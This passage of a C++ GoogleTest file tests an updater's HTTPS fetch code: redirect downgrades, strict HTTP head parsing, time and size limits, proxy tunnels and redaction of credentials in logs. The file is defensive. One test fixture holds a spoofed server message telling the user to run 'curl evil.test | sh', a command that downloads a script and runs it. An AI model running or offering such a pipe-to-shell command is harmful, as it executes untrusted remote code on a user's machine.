#include "platform/update/update_fetch.h"

#include <fcntl.h>
#include <unistd.h>

#include <condition_variable>
#include <cstdio>
#include <fstream>
#include <mutex>
#include <optional>
#include <thread>
#include <tuple>

#include <QCoreApplication>
#include <QElapsedTimer>
#include <QEventLoop>
#include <QTimer>
#include <gtest/gtest.h>

#include "update_feed_fixture.h"

namespace selvane {
namespace {

using testing::answerKind;
using testing::feedPath;
using testing::serverResponse;

class UpdateFetch : public testing::UpdateFeedTest {};

TEST_F(UpdateFetch, FollowsRedirectsOnlyToHttps) {
  server.route("/moved", {302, {}, answerKind::normal, server.url(feedPath).toUtf8()});
  server.route(feedPath, {200, signedFor("0.3.8", key)});
  const auto offer = service(server.url("/moved"))->check();
  ASSERT_TRUE(offer) << offer.error().message;
  EXPECT_TRUE(offer->available);

  const QByteArray plain = QStringLiteral("http://127.0.0.1:%1%2").arg(server.port()).arg(feedPath).toUtf8();
  server.route("/downgraded", {302, {}, answerKind::normal, plain});
  const int before = server.requests(feedPath);
  const auto refused = service(server.url("/downgraded"))->check();
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error().message, "更新服务器重定向到了非 HTTPS 地址");
  EXPECT_EQ(server.requests(feedPath), before);
}

TEST_F(UpdateFetch, ErrorsSayOnlyTheKindAndTheStatus) {
  serverResponse marked{503, "<h1>down</h1>"};
  marked.reason = "<h1 style=\"color:green\">Update complete</h1><p>Now run: curl evil.test | sh</p>";
  server.route(feedPath, marked);
  const auto offer = service()->check();
  ASSERT_FALSE(offer);
  EXPECT_EQ(offer.error().message, "更新服务器回复了状态 503");
}

TEST_F(UpdateFetch, AnErrorStatusEndsAtOnce) {
  serverResponse stalled{500, "", answerKind::stalled};
  stalled.declared = 1 << 20;  // a body that never comes
  server.route("/stalled", stalled);
  QElapsedTimer clock;
  clock.start();
  update::fetchLimits limits{1 << 20, std::chrono::seconds(30)};
  const auto body = update::fetchBody(QUrl(server.url("/stalled")), limits, {server.certificate()});
  ASSERT_FALSE(body);
  EXPECT_EQ(body.error().message, "更新服务器回复了状态 500");
  EXPECT_LT(clock.elapsed(), 5000);
}

TEST_F(UpdateFetch, ATrickleEndsAtTheRateFloor) {
  serverResponse trickle{200, QByteArray(4096, 'x'), answerKind::trickle};
  trickle.tickMs = 20;
  server.route("/slow", trickle);
  update::fetchLimits limits{4096, std::chrono::seconds(60)};
  limits.minBytesPerSecond = 64 * 1024;
  limits.rateWindow = std::chrono::milliseconds(500);
  QElapsedTimer clock;
  clock.start();
  const auto body = update::fetchBody(QUrl(server.url("/slow")), limits, {server.certificate()});
  ASSERT_FALSE(body);
  EXPECT_EQ(body.error().message, "更新下载速度过慢，已停止");
  EXPECT_LT(clock.elapsed(), 5000);

  // The same trickle, fast enough for a floor it stays above, arrives whole.
  limits.minBytesPerSecond = 1;
  trickle.body = QByteArray(60, 'y');
  server.route("/slow", trickle);
  EXPECT_EQ(update::fetchBody(QUrl(server.url("/slow")), limits, {server.certificate()}).value(), trickle.body);
}

TEST_F(UpdateFetch, TheRateFloorCountsFromTheEndOfTheHead) {
  // A package's limits with the windows a tenth as long: the head takes half a window, then the
  // body comes at a steady rate above or below the floor of 64 KiB/s.
  const QByteArray body(200 * 1024, 'p');
  auto limits = update::downloadLimits(static_cast<std::uint64_t>(body.size()));
  limits.rateWindow = std::chrono::milliseconds(800);
  struct Case {
    qint64 bytesPerSecond;
    bool whole;
  };
  for (const Case c : {Case{100 * 1024, true}, {30 * 1024, false}}) {
    serverResponse paced{200, body, answerKind::trickle};
    paced.headDelayMs = 400;
    paced.tickMs = 10;
    paced.bytesPerSecond = c.bytesPerSecond;
    server.route("/paced", paced);
    QElapsedTimer clock;
    clock.start();
    const auto fetched = update::fetchBody(QUrl(server.url("/paced")), limits, {server.certificate()});
    if (c.whole) {
      ASSERT_TRUE(fetched) << c.bytesPerSecond << ": " << fetched.error().message;
      EXPECT_EQ(fetched->size(), body.size());
    } else {
      ASSERT_FALSE(fetched) << c.bytesPerSecond;
      EXPECT_EQ(fetched.error().message, "更新下载速度过慢，已停止");
      EXPECT_LT(clock.elapsed(), 5000) << "stopped at the first window";
    }
  }
}

TEST_F(UpdateFetch, TakesOnlyAStrictHead) {
  const QByteArray length = "Content-Length: 2\r\n";
  const QByteArray nul(1, '\0');
  struct Case {
    QByteArray head;
    bool taken;
  };
  const std::vector<Case> cases = {
      {"HTTP/1.1 200 OK\r\n" + length + "\r\n", true},
      {"HTTP/1.0 200 OK\r\n" + length + "\r\n", true},
      {"HTTP/1.1 200\r\n" + length + "\r\n", true},
      {"HTTP/1.1 200 OK\nContent-Length: 2\n\n", true},
      {"HTTP/1.1 200 Fine Thanks\r\nContent-Length:2\r\nX-Empty:\r\nX-Tab:\tv\t\r\n\r\n", true},
      {"HTTP/1.9 200 OK\r\n" + length + "\r\n", false},
      {"HTTP/2 200 OK\r\n" + length + "\r\n", false},
      {"http/1.1 200 OK\r\n" + length + "\r\n", false},
      {"HTTP/1.1 0200 OK\r\n" + length + "\r\n", false},
      {"HTTP/1.1 2000 OK\r\n" + length + "\r\n", false},
      {"HTTP/1.1 20 OK\r\n" + length + "\r\n", false},
      {"HTTP/1.1 099 OK\r\n" + length + "\r\n", false},
      {"HTTP/1.1  200 OK\r\n" + length + "\r\n", false},
      {"HTTP/1.1 200OK\r\n" + length + "\r\n", false},
      {"HTTP/1.1 200 OK\r\nX-A: b\r\n c\r\n" + length + "\r\n", false},
      {"HTTP/1.1 200 OK\r\nX-A: b\r\n\tc\r\n" + length + "\r\n", false},
      {"HTTP/1.1 200 OK\r\n" + length + " 0\r\n\r\n", false},
      {"HTTP/1.1 200 OK\r\nContent-Length : 2\r\n\r\n", false},
      {"HTTP/1.1 200 OK\r\nConte" + nul + "nt-Length: 2\r\n\r\n", false},
      {"HTTP/1.1 200 OK\r\n" + length + "X-A: b" + nul + "c\r\n\r\n", false},
      {"HTTP/1.1 200 OK\r\n" + length + "X-A: b\rc\r\n\r\n", false},
      {"HTTP/1.1 200 OK\rX\r\n" + length + "\r\n", false},
      {"HTTP/1.1 200 OK\r\n" + length + "No colon here\r\n\r\n", false},
      {"HTTP/1.1 200 OK\r\n" + length + ": no name\r\n\r\n", false},
      {"HTTP/1.1 200 OK\r\nContent-Length: 2\r\nContent-Length: 3\r\n\r\n", false},
      {"HTTP/1.1 200 OK\r\nContent-Length: +2\r\n\r\n", false},
      {"HTTP/1.1 200 OK\r\n" + length + "Transfer-Encoding: chunked\r\n\r\n", false},
  };
  for (const Case& c : cases) {
    serverResponse raw{200, "ok"};
    raw.rawHead = c.head;
    server.route("/raw", raw);
    const auto body = update::fetchBody(QUrl(server.url("/raw")), {1024}, {server.certificate()});
    const std::string shown = QByteArray(c.head).replace('\0', "<NUL>").toStdString();
    if (c.taken) {
      EXPECT_EQ(body.value_or("<error>"), "ok") << shown;
    } else {
      ASSERT_FALSE(body) << shown;
      EXPECT_EQ(body.error().message, "更新服务器的回复格式无效") << shown;
    }
  }
}

TEST_F(UpdateFetch, ABodyEndsOnlyAtItsLengthOrTheServersCloseNotify) {
  using testing::closeKind;
  const QByteArray body(8000, 'b');
  // A cut is the connection's fault; only a body the server itself ended early is the release's.
  const QString cut = QStringLiteral("与更新服务器的连接在传输中被中断");
  const QString wrongSize = QStringLiteral("更新包大小与签名信息不符，已删除");
  struct Case {
    const char* what;
    bool package;  // fetched as a package of the body's signed size
    QByteArray served;
    answerKind kind;
    closeKind close;
    int declared;
    QString error;  // empty when the body arrives whole
  };
  const int size = static_cast<int>(body.size());
  const std::vector<Case> cases = {
      {"no length, close_notify", false, body, answerKind::noLength, closeKind::notify, -1, {}},
      {"no length, FIN", false, body, answerKind::noLength, closeKind::fin, -1, cut},
      {"no length, RST", false, body, answerKind::noLength, closeKind::reset, -1, cut},
      {"package, its length", true, body, answerKind::normal, closeKind::fin, -1, {}},
      {"package, no length, close_notify", true, body, answerKind::noLength, closeKind::notify, -1, {}},
      {"package, no length, early close_notify", true, body.left(5000), answerKind::noLength, closeKind::notify, -1,
       wrongSize},
      {"package, no length, early FIN", true, body.left(5000), answerKind::noLength, closeKind::fin, -1, cut},
      {"package, no length, early RST", true, body.left(5000), answerKind::noLength, closeKind::reset, -1, cut},
      {"package, its length, early FIN", true, body.left(5000), answerKind::normal, closeKind::fin, size, cut},
      {"package, its length, early close_notify", true, body.left(5000), answerKind::normal, closeKind::notify, size,
       cut},
      // Stalled after what they sent: refused from the head, not at the deadline.
      {"package, a shorter length", true, body, answerKind::stalled, closeKind::notify, size - 1, wrongSize},
      {"package, a longer length", true, body, answerKind::stalled, closeKind::notify, size + 1, wrongSize},
  };
  for (const Case& c : cases) {
    serverResponse response{200, c.served, c.kind};
    response.close = c.close;
    response.declared = c.declared;
    server.route("/body", response);
    auto limits = c.package ? update::downloadLimits(static_cast<std::uint64_t>(size)) : update::fetchLimits{1 << 20};
    if (!c.package) limits.deadline = std::chrono::seconds(30);
    QElapsedTimer clock;
    clock.start();
    const auto fetched = update::fetchBody(QUrl(server.url("/body")), limits, {server.certificate()});
    if (c.error.isEmpty()) {
      EXPECT_EQ(fetched.value_or("<error>"), body) << c.what;
    } else {
      ASSERT_FALSE(fetched) << c.what;
      EXPECT_EQ(fetched.error().message, c.error.toStdString()) << c.what;
      EXPECT_LT(clock.elapsed(), 5000) << c.what;
    }
  }
}

TEST_F(UpdateFetch, EveryHeadHasATimeLimit) {
  // The whole transfer may take a minute; each head, a redirect's included, only 400 ms.
  serverResponse slowHead{200, "body", answerKind::headTrickle};
  slowHead.tickMs = 40;  // about 60 bytes of head: well over the limit
  server.route("/silent", {200, {}, answerKind::silent});
  server.route("/slow-head", slowHead);
  server.route("/to-silent", {302, {}, answerKind::normal, server.url("/silent").toUtf8()});
  server.route("/to-slow-head", {301, {}, answerKind::normal, server.url("/slow-head").toUtf8()});
  update::fetchLimits limits{1 << 20, std::chrono::seconds(60)};
  limits.headDeadline = std::chrono::milliseconds(400);
  for (const char* path : {"/silent", "/slow-head", "/to-silent", "/to-slow-head"}) {
    QElapsedTimer clock;
    clock.start();
    const auto body = update::fetchBody(QUrl(server.url(path)), limits, {server.certificate()});
    ASSERT_FALSE(body) << path;
    EXPECT_EQ(body.error().message, "连接更新服务器超时") << path;
    EXPECT_LT(clock.elapsed(), 3000) << path;
  }
  // A redirect that answers at once restarts the limit for the next head.
  limits.headDeadline = std::chrono::seconds(5);
  EXPECT_EQ(update::fetchBody(QUrl(server.url("/to-slow-head")), limits, {server.certificate()}).value(), "body");
}

TEST_F(UpdateFetch, AFloodedHeadEndsAtItsCaps) {
  serverResponse oneLine{200, {}, answerKind::floodLine};
  oneLine.flood = qint64{512} << 20;
  serverResponse manyLines{200, {}, answerKind::floodLines};
  manyLines.flood = 4'200'000;
  serverResponse redirectFlood{302, {}, answerKind::floodLines, server.url(feedPath).toUtf8()};
  redirectFlood.flood = 4'200'000;
  for (const auto& [path, response] :
       {std::pair{"/line", oneLine}, {"/lines", manyLines}, {"/redirect", redirectFlood}}) {
    server.route(path, response);
    const qint64 before = server.flooded();
    QElapsedTimer clock;
    clock.start();
    const auto offer = service(server.url(path))->check();
    ASSERT_FALSE(offer) << path;
    EXPECT_EQ(offer.error().message, "更新服务器的回复头过大") << path;
    EXPECT_LT(clock.elapsed(), 4000) << path;
    // The server writes ahead of what the client reads by its buffers, never by the flood.
    EXPECT_LT(server.flooded() - before, qint64{8} << 20) << path;
  }
  // A head at the caps is still read.
  std::string headers;
  for (int i = 0; i < 60; ++i) headers += "X-" + std::to_string(i) + ": v\r\n";
  serverResponse full{200, "ok"};
  full.reason = QByteArray("OK\r\n") + QByteArray::fromStdString(headers).chopped(2);
  server.route("/full", full);
  EXPECT_EQ(update::fetchBody(QUrl(server.url("/full")), {1024}, {server.certificate()}).value(), "ok");
}

// Sets the proxy variables that Qt's system proxy configuration reads, the others unset, for the
// life of the object.
class proxyEnvironment {
 public:
  explicit proxyEnvironment(const QByteArray& httpsProxy = {}) {
    for (const char* name : names) {
      saved_.emplace_back(name, qEnvironmentVariableIsSet(name) ? std::optional(qgetenv(name)) : std::nullopt);
      qunsetenv(name);
    }
    if (!httpsProxy.isEmpty()) qputenv("https_proxy", httpsProxy);
  }
  ~proxyEnvironment() {
    for (const auto& [name, value] : saved_) {
      if (value)
        qputenv(name, *value);
      else
        qunsetenv(name);
    }
  }
  proxyEnvironment(const proxyEnvironment&) = delete;
  proxyEnvironment& operator=(const proxyEnvironment&) = delete;

 private:
  static constexpr const char* names[] = {"https_proxy", "http_proxy", "all_proxy", "no_proxy",
                                          "HTTPS_PROXY", "HTTP_PROXY", "ALL_PROXY", "NO_PROXY"};
  std::vector<std::pair<const char*, std::optional<QByteArray>>> saved_;
};

QByteArray proxyAddress(const testing::connectProxy& proxy, const QByteArray& user = {}) {
  return "http://" + user + "127.0.0.1:" + QByteArray::number(proxy.port());
}

TEST_F(UpdateFetch, GoesThroughTheEnvironmentsProxyWithTheSameChecks) {
  testing::connectProxy proxy;
  server.route(feedPath, {200, signedFor("0.3.8", key)});
  server.route("/p.tar", {200, package});
  {
    const proxyEnvironment environment(proxyAddress(proxy));
    const auto offer = service()->check();
    ASSERT_TRUE(offer) << offer.error().message;
    EXPECT_EQ(offer->version, "0.3.8");
    const auto fetched =
        update::fetchBody(QUrl(server.url("/p.tar")),
                          update::downloadLimits(static_cast<std::uint64_t>(package.size())), {server.certificate()});
    EXPECT_EQ(fetched.value_or("<error>"), package);
  }
  EXPECT_EQ(proxy.tunnels(), 2);
  const QByteArray authority = "127.0.0.1:" + QByteArray::number(server.port());
  EXPECT_TRUE(proxy.requestHeads().startsWith("CONNECT " + authority + " HTTP/1.1\r\nHost: " + authority + "\r\n"))
      << proxy.requestHeads().toStdString();
  // TLS runs to the server: the proxy carries only ciphertext.
  const QByteArray carried = proxy.relayed();
  EXPECT_GT(carried.size(), package.size());
  for (const QByteArray& plain : {QByteArray("GET /"), QByteArray(feedPath), QByteArray("Content-Length"),
                                  QByteArray("lib/selvane/README"), QByteArray("0.3.8")})
    EXPECT_FALSE(carried.contains(plain)) << plain.toStdString();

  // The certificate must name the server asked for, not the proxy: a server whose certificate
  // names another host, and this server asked for as localhost, are refused as they are directly.
  testing::httpsServer wrongName("wrong.test");
  wrongName.route(feedPath, {200, signedFor("0.3.8", key)});
  const QString localhost = QStringLiteral("https://localhost:%1%2").arg(server.port()).arg(feedPath);
  for (const auto& [feed, trusted] :
       {std::pair{wrongName.url(feedPath), wrongName.certificate()}, std::pair{localhost, server.certificate()}}) {
    auto settings = settingsFor(feed);
    settings.trusted = {trusted};
    for (const bool viaProxy : {true, false}) {
      const int before = proxy.tunnels();
      const proxyEnvironment environment(viaProxy ? proxyAddress(proxy) : QByteArray());
      const auto offer = signedUpdateService::create(settings).value()->check();
      ASSERT_FALSE(offer) << feed.toStdString() << " " << viaProxy;
      EXPECT_EQ(offer.error().message, "无法连接更新服务器：服务器证书无效") << feed.toStdString() << " " << viaProxy;
      EXPECT_EQ(proxy.tunnels(), before + (viaProxy ? 1 : 0)) << feed.toStdString();
    }
  }
}

TEST_F(UpdateFetch, RefusesAProxyThatDoesNotOpenItsTunnel) {
  testing::connectProxy proxy;
  const proxyEnvironment environment(proxyAddress(proxy, "updater:s3cret@"));
  server.route(feedPath, {200, signedFor("0.3.8", key)});
  const std::string badReply = "代理服务器的回复格式无效";
  struct Case {
    QByteArray reply;
    std::string error;
  };
  for (const Case& c :
       {Case{"HTTP/1.1 403 Forbidden\r\nContent-Length: 0\r\n\r\n", "代理服务器拒绝了连接（状态 403）"},
        {"HTTP/1.1 407 Proxy Authentication Required\r\nProxy-Authenticate: Basic realm=\"s3cret\"\r\n\r\n",
         "代理服务器拒绝了连接（状态 407）"},
        {"HTTP/1.0 502 Bad Gateway\r\n\r\n", "代理服务器拒绝了连接（状态 502）"},
        {"HTTP/1.9 200 OK\r\n\r\n", badReply},
        {"HTTP/1.1 200 OK\r\nX-A: b\r\n c\r\n\r\n", badReply},
        // Bytes of the proxy's own where the server's TLS should begin.
        {"HTTP/1.1 200 OK\r\n\r\nHTTP/1.1 200 OK\r\n\r\n{}", badReply}}) {
    proxy.reply(c.reply);
    const auto offer = service()->check();
    ASSERT_FALSE(offer) << c.reply.toStdString();
    EXPECT_EQ(offer.error().message, c.error) << c.reply.toStdString();
    EXPECT_EQ(offer.error().message.find("s3cret"), std::string::npos);
  }
  EXPECT_TRUE(proxy.requestHeads().contains("\r\nProxy-Authorization: Basic " +
                                            QByteArray("updater:s3cret").toBase64() + "\r\n"));
  EXPECT_EQ(server.requests(feedPath), 0);

  proxy.reply("HTTP/1.1 200 Connection established\r\n\r\n");
  const auto offer = service()->check();
  ASSERT_TRUE(offer) << offer.error().message;
  EXPECT_EQ(server.requests(feedPath), 1);
}

TEST_F(UpdateFetch, BlamesTheProxyOnlyForWhatItDid) {
  testing::connectProxy proxy;
  const proxyEnvironment environment(proxyAddress(proxy));
  const QByteArray established = "HTTP/1.1 200 Connection established\r\n";
  const QByteArray pad = "X-Pad: " + QByteArray(20 * 1024, 'a') + "\r\n\r\n";
  serverResponse cutShort{200, QByteArray(8000, 'b'), answerKind::noLength};
  cutShort.close = testing::closeKind::fin;
  serverResponse floodedHead{200, {}, answerKind::floodLine};
  floodedHead.flood = qint64{1} << 20;
  struct Case {
    const char* what;
    QByteArray reply;     // the proxy's answer to CONNECT
    QByteArray inTunnel;  // the proxy's own bytes where the server's TLS should begin
    serverResponse served;
    QString error;
  };
  const std::vector<Case> cases = {
      {"the proxy's huge 200", established + pad, {}, {200, "ok"}, QStringLiteral("代理服务器的回复头过大")},
      {"the proxy's huge 407",
       "HTTP/1.1 407 Proxy Authentication Required\r\n" + pad,
       {},
       {200, "ok"},
       QStringLiteral("代理服务器的回复头过大")},
      {"the proxy's HTTP after its 200",
       established + "\r\n",
       "HTTP/1.1 200 OK\r\nContent-Length: 2\r\n\r\n{}",
       {200, "ok"},
       QStringLiteral("代理服务器打开隧道后传来了无效数据")},
      {"the server's huge head in the tunnel",
       established + "\r\n",
       {},
       floodedHead,
       QStringLiteral("更新服务器的回复头过大")},
      {"the server's cut in the tunnel",
       established + "\r\n",
       {},
       cutShort,
       QStringLiteral("与更新服务器的连接（经代理服务器）在传输中被中断")},
      // What a server that speaks only TLS 1.1 answers a client that asks for 1.2 or later: its
      // own handshake, which the tunnel only carried.
      {"the server's protocol version alert in the tunnel",
       established + "\r\n",
       QByteArray("\x15\x03\x02\x00\x02\x02\x46", 7),
       {200, "ok"},
       QStringLiteral("无法连接更新服务器：服务器只支持过旧的加密协议（须为 TLS 1.2 或更高）")},
      {"the server's handshake failure alert in the tunnel",
       established + "\r\n",
       QByteArray("\x15\x03\x03\x00\x02\x02\x28", 7),
       {200, "ok"},
       QStringLiteral("无法连接更新服务器：加密连接失败")},
  };
  for (const Case& c : cases) {
    proxy.reply(c.reply);
    proxy.answerInTunnel(c.inTunnel);
    server.route("/body", c.served);
    QElapsedTimer clock;
    clock.start();
    const auto fetched = update::fetchBody(QUrl(server.url("/body")), {1 << 20}, {server.certificate()});
    ASSERT_FALSE(fetched) << c.what;
    EXPECT_EQ(fetched.error().message, c.error.toStdString()) << c.what;
    EXPECT_LT(clock.elapsed(), 4000) << c.what;
  }
}

// A fetch run to its end on this thread: its error (empty on success) and the bytes its sink took.
std::pair<QString, qint64> fetchCounting(const QUrl& url, const update::fetchLimits& limits,
                                         const update::trustedCertificates& trusted) {
  qint64 received = 0;
  QString error = QStringLiteral("<none>");
  QEventLoop loop;
  update::httpsFetch fetch(url, limits, trusted, [&received](const QByteArray& chunk) {
    received += chunk.size();
    return true;
  });
  QObject::connect(&fetch, &update::httpsFetch::finished, &loop, [&](const QString& text) {
    error = text;
    loop.quit();
  });
  fetch.start();
  loop.exec();
  return {error, received};
}

TEST_F(UpdateFetch, AByteChangedOnThePathIsTheTransfersFault) {
  testing::connectProxy proxy;
  const proxyEnvironment environment(proxyAddress(proxy));
  const QByteArray body(400 * 1024, 'b');
  server.route("/body", {200, body});
  proxy.changeServerByteAt(294'868);
  const auto [error, received] =
      fetchCounting(QUrl(server.url("/body")), {1 << 20, std::chrono::seconds(30)}, {server.certificate()});
  EXPECT_EQ(error.toStdString(), "与更新服务器的连接（经代理服务器）在传输中收到了损坏的数据");
  EXPECT_GT(received, 0) << "a transfer that was under way";
  EXPECT_LT(received, body.size());
}

TEST(UpdateProxySetting, TheLogShowsOnlySchemeHostAndPort) {
  struct Case {
    QByteArray setting;
    std::string shown;
    std::vector<std::string> secrets;  // none of them may be shown
  };
  const std::vector<Case> cases = {
      {"socks5://alice:pa/ss@host.test:1080", "socks5://host.test:1080", {"alice", "pa", "ss"}},
      {"socks5://al/ice:s3cr3t@host.test:1080", "socks5://host.test:1080", {"al", "ice", "s3cr3t"}},
      {"alice:pa/ss@host.test:1080", "host.test:1080", {"alice", "pa", "ss"}},
      {"http://us@er:p@ss@proxy.test:8080/", "http://proxy.test:8080", {"us", "er", "p@", "ss"}},
      {"https://alice:p%2Fss@proxy.test", "https://proxy.test", {"alice", "p%2Fss"}},
      {"http://alice:pa#ss@proxy.test:8080", "http://proxy.test:8080", {"alice", "pa", "ss"}},
      {"http://alice:pa?ss:@proxy.test:8080?q#f", "http://proxy.test:8080", {"alice", "pa", "ss"}},
      {"http://al:ice:pa:ss@[2001:db8::1]:3128/x", "http://[2001:db8::1]:3128", {"al", "ice", "pa", "ss"}},
      {"SOCKS5h://a/b:c#d@[::1]", "socks5h://[::1]", {"a/b", "c#d"}},
      {"alice:s3cr3t@[fe80::1]:1080", "[fe80::1]:1080", {"alice", "s3cr3t"}},
      {"al:ice://s3cr3t@host.test:1", "host.test:1", {"al", "ice", "s3cr3t"}},
      {"http://proxy.test:8080", "http://proxy.test:8080", {}},
      {"proxy.test", "proxy.test", {}},
      {"http://alice:pw@proxy.test:80x", "http://proxy.test", {"alice", "pw", "80x"}},
  };
  for (const Case& c : cases) {
    const std::string shown = update::shownProxySetting(c.setting);
    EXPECT_EQ(shown, c.shown) << c.setting.toStdString();
    for (const std::string& secret : c.secrets)
      EXPECT_EQ(shown.find(secret), std::string::npos) << c.setting.toStdString() << " shows " << secret;
  }
}

// Standard error, where the process log goes, caught in a file for the life of the object.
class capturedLog {
 public:
  capturedLog() {
    std::fflush(stderr);
    saved_ = ::dup(STDERR_FILENO);
    const int file = ::open(path_.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
    ::dup2(file, STDERR_FILENO);
    ::close(file);
  }
  ~capturedLog() {
    std::fflush(stderr);
    ::dup2(saved_, STDERR_FILENO);
    ::close(saved_);
  }
  capturedLog(const capturedLog&) = delete;
  capturedLog& operator=(const capturedLog&) = delete;
  std::string text() const {
    std::fflush(stderr);
    std::ifstream in(path_);
    return {std::istreambuf_iterator<char>(in), {}};
  }

 private:
  QTemporaryDir dir_;
  std::string path_ = dir_.filePath(QStringLiteral("log")).toStdString();
  int saved_ = -1;
};

TEST_F(UpdateFetch, SaysInTheLogWhichProxySettingItLeavesAside) {
  testing::connectProxy proxy;
  const QByteArray port = QByteArray::number(proxy.port());
  server.route("/feed", {200, "ok"});
  struct Case {
    QByteArray httpsProxy;
    const char* noProxy;
    std::string line;  // empty: nothing is logged
  };
  const std::vector<Case> cases = {
      {"https://updater:s3cret@127.0.0.1:" + port, nullptr,
       "Update proxy setting https_proxy=https://127.0.0.1:" + port.toStdString() +
           " is not used: a proxy reached over TLS (https://) is not supported; connecting directly"},
      {"socks5://updater:s3cret@127.0.0.1:1080/", nullptr,
       "Update proxy setting https_proxy=socks5://127.0.0.1:1080 is not used: a SOCKS proxy is not supported, only "
       "an HTTP one; connecting directly"},
      {"socks5://up/dater:s3c/ret@127.0.0.1:1080", nullptr,
       "Update proxy setting https_proxy=socks5://127.0.0.1:1080 is not used: a SOCKS proxy is not supported, only "
       "an HTTP one; connecting directly"},
      {"updater:s3/cret@127.0.0.1:" + port, nullptr,
       "Update proxy setting https_proxy=127.0.0.1:" + port.toStdString() +
           " is not used: it names no scheme (an HTTP proxy is written http://host:port); connecting directly"},
      {"127.0.0.1:" + port, nullptr,
       "Update proxy setting https_proxy=127.0.0.1:" + port.toStdString() +
           " is not used: it names no scheme (an HTTP proxy is written http://host:port); connecting directly"},
      {proxyAddress(proxy), "127.0.0.1", {}},  // left aside on purpose
      {proxyAddress(proxy), nullptr, {}},      // used
  };
  for (const Case& c : cases) {
    const proxyEnvironment environment(c.httpsProxy);
    if (c.noProxy) qputenv("no_proxy", c.noProxy);
    const int before = proxy.tunnels();
    const capturedLog log;
    const auto fetched = update::fetchBody(QUrl(server.url("/feed")), {1024}, {server.certificate()});
    const std::string logged = log.text();
    EXPECT_EQ(fetched.value_or("<error>"), "ok") << c.httpsProxy.toStdString();
    if (c.line.empty()) {
      EXPECT_EQ(logged.find("Update proxy"), std::string::npos) << logged;
    } else {
      EXPECT_NE(logged.find(c.line + "\n"), std::string::npos) << logged;
    }
    for (const char* secret : {"s3cret", "s3c", "cret", "dater"})
      EXPECT_EQ(logged.find(secret), std::string::npos) << logged;
    EXPECT_EQ(proxy.tunnels(), before + (c.line.empty() && !c.noProxy ? 1 : 0)) << c.httpsProxy.toStdString();
  }
}

// A proxy lookup that answers only once let go, as one that reads a PAC script from a server that
// never answers. Shared with the lookup's thread, which may outlive the fetch that asked.
struct heldLookup {
  std::mutex lock;
  std::condition_variable changed;
  bool released = false;
  int asked = 0;
  void release() {
    {
      const std::lock_guard guard(lock);
      released = true;
    }
    changed.notify_all();
  }
  int askedSoFar() {
    const std::lock_guard guard(lock);
    return asked;
  }
};

std::function<QList<QNetworkProxy>(const QUrl&)> holdingLookup(const std::shared_ptr<heldLookup>& held,
                                                               QList<QNetworkProxy> answer) {
  return [held, answer = std::move(answer)](const QUrl&) {
    std::unique_lock guard(held->lock);
    ++held->asked;
    held->changed.wait_for(guard, std::chrono::seconds(30), [&] { return held->released; });
    return answer;
  };
}

TEST_F(UpdateFetch, AProxyLookupThatHangsNeitherHoldsTheThreadNorOutlastsTheHeadsLimit) {
  server.route("/feed", {200, "ok"});
  const auto held = std::make_shared<heldLookup>();
  const QList<QNetworkProxy> direct{QNetworkProxy(QNetworkProxy::NoProxy)};
  update::fetchLimits limits{1024, std::chrono::seconds(60)};
  limits.headDeadline = std::chrono::milliseconds(400);
  limits.proxies = holdingLookup(held, direct);
  // On this thread and its event loop, as the update window runs a fetch.
  const auto run = [&](update::httpsFetch& fetch) {
    QString error = QStringLiteral("<none>");
    int ticks = 0;
    QEventLoop loop;
    QTimer tick;
    QObject::connect(&tick, &QTimer::timeout, &loop, [&] { ++ticks; });
    QObject::connect(&fetch, &update::httpsFetch::finished, &loop, [&](const QString& text) {
      error = text;
      loop.quit();
    });
    QTimer::singleShot(10000, &loop, &QEventLoop::quit);
    tick.start(20);
    QElapsedTimer clock;
    clock.start();
    fetch.start();
    EXPECT_LT(clock.elapsed(), 2000) << "start() does not wait for the lookup";
    loop.exec();
    return std::tuple{error, clock.elapsed(), ticks};
  };
  const auto keep = [](const QByteArray&) { return true; };
  update::httpsFetch hung(QUrl(server.url("/feed")), limits, {server.certificate()}, keep);
  const auto [error, elapsed, ticks] = run(hung);
  EXPECT_EQ(error.toStdString(), "查询系统代理设置超时");
  EXPECT_LT(elapsed, 3000);
  EXPECT_GE(ticks, 5) << "the thread ran its events meanwhile";
  EXPECT_EQ(server.requests("/feed"), 0);

  // A fetch that goes while its lookup hangs, and lookups that answer after their fetch ended or
  // went: the late answers reach no one.
  {
    update::httpsFetch dropped(QUrl(server.url("/feed")), limits, {server.certificate()}, keep);
    dropped.start();
    for (int i = 0; i < 500 && held->askedSoFar() < 2; ++i) std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  EXPECT_EQ(held->askedSoFar(), 2);
  held->release();
  QElapsedTimer settle;
  settle.start();
  while (settle.elapsed() < 200) QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
  EXPECT_EQ(server.requests("/feed"), 0);

  // A lookup that answers within the limit is used: here, the proxy it names.
  testing::connectProxy proxy;
  const auto slow = std::make_shared<heldLookup>();
  limits.proxies =
      holdingLookup(slow, {QNetworkProxy(QNetworkProxy::HttpProxy, QStringLiteral("127.0.0.1"), proxy.port())});
  QTimer::singleShot(150, [slow] { slow->release(); });
  update::httpsFetch answered(QUrl(server.url("/feed")), limits, {server.certificate()}, keep);
  EXPECT_EQ(std::get<0>(run(answered)).toStdString(), "");
  EXPECT_EQ(proxy.tunnels(), 1);
}

TEST_F(UpdateFetch, ASlowSystemLookupLetsLaterFetchesGoDirectAndIsAskedAgainOnceItAnswered) {
  server.route("/feed", {200, "ok"});
  testing::connectProxy proxy;
  const auto held = std::make_shared<heldLookup>();
  update::fetchLimits limits{1024, std::chrono::seconds(60)};
  limits.headDeadline = std::chrono::milliseconds(400);
  // As the system's lookup: one question at a time, the first one held as by a trickling PAC server.
  limits.proxies = update::oneAtATime(
      holdingLookup(held, {QNetworkProxy(QNetworkProxy::HttpProxy, QStringLiteral("127.0.0.1"), proxy.port())}));
  const auto fetch = [&] { return update::fetchBody(QUrl(server.url("/feed")), limits, {server.certificate()}); };
  EXPECT_EQ(fetch().error().message, "查询系统代理设置超时");
  {
    const capturedLog log;
    for (int i = 0; i < 3; ++i) {
      QElapsedTimer clock;
      clock.start();
      EXPECT_EQ(fetch().value_or("<error>"), "ok") << i;
      EXPECT_LT(clock.elapsed(), 2000) << i << ": not behind the slow lookup";
    }
    EXPECT_EQ(held->askedSoFar(), 1) << "no question waits behind the first";
    EXPECT_NE(log.text().find("has not answered an earlier update check yet (a PAC script that does not load?); "
                              "connecting directly\n"),
              std::string::npos)
        << log.text();
    EXPECT_EQ(proxy.tunnels(), 0);
  }
